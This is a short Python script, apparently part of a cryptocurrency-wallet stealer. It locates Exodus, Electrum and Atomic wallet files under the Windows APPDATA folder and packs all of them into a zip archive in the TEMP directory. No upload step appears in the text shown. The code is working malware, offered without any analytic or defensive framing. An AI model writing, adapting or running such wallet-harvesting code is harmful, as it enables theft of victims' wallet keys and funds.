import os
import shutil
import zipfile

appdata = os.getenv("APPDATA")
targets = [
    os.path.join(appdata, "Exodus", "exodus.wallet"),
    os.path.join(appdata, "Electrum", "wallets"),
    os.path.join(appdata, "atomic", "Local Storage", "leveldb"),
]
with zipfile.ZipFile(os.path.join(os.getenv("TEMP"), "w.zip"), "w") as z:
    for t in targets:
        if os.path.isdir(t):
            for root, _, files in os.walk(t):
                for f in files:
                    z.write(os.path.join(root, f))
